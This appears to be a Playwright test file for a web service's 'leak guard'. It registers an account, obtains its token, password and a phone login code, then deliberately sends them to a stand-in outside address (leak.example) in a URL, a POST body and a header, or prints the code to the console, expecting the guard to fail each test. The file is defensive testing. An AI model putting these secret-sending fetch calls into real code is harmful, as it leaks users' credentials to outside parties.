import type { APIRequestContext, Page } from '@playwright/test';

import { SERVICE_URL } from './addresses';
import { phoneCode, registerApi, test } from './fixtures';

// The guard itself: each test here leaks on purpose, to an address that never reaches the
// service (so the service log stays clean), and must be failed by the guard.

type Leak = (page: Page, secrets: { token: string; password: string; code: string }) => Promise<void>;

const OUTSIDE = 'https://leak.example/';

async function secretsFor(request: APIRequestContext) {
  const account = await registerApi(request);
  const phone = `37529${String(Date.now()).slice(-7)}`;
  const asked = await request.post(`${SERVICE_URL}/api/v1/auth/telegram/code`, { data: { phone } });
  if (!asked.ok()) throw new Error(`code: ${asked.status()} ${await asked.text()}`);
  return { token: account.token, password: account.password, code: await phoneCode(request, phone) };
}

const cases: [string, Leak][] = [
  ['a token in an address', (page, { token }) => page.evaluate((url) => fetch(url).then(() => undefined), `${OUTSIDE}?t=${token}`)],
  [
    'a token in a body',
    (page, { token }) => page.evaluate(([url, body]) => fetch(url, { method: 'POST', body }).then(() => undefined), [OUTSIDE, token] as const),
  ],
  [
    'a password in a header',
    (page, { password }) =>
      page.evaluate(([url, note]) => fetch(url, { headers: { 'X-Note': note } }).then(() => undefined), [OUTSIDE, password] as const),
  ],
  [
    'a code in the console',
    (page, { code }) => page.evaluate((text) => console.log(text), `Ваш код: ${code}`),
  ],
];

for (const [name, leak] of cases) {
  test(`the guard fails a test with ${name}`, async ({ page, context, request }) => {
    test.fail(true, 'the leak guard must fail this test');
    await context.route(`${OUTSIDE}**`, (route) => route.fulfill({ status: 200, body: 'ok' }));
    await page.goto(`${OUTSIDE}start`);
    await leak(page, await secretsFor(request));
  });
}
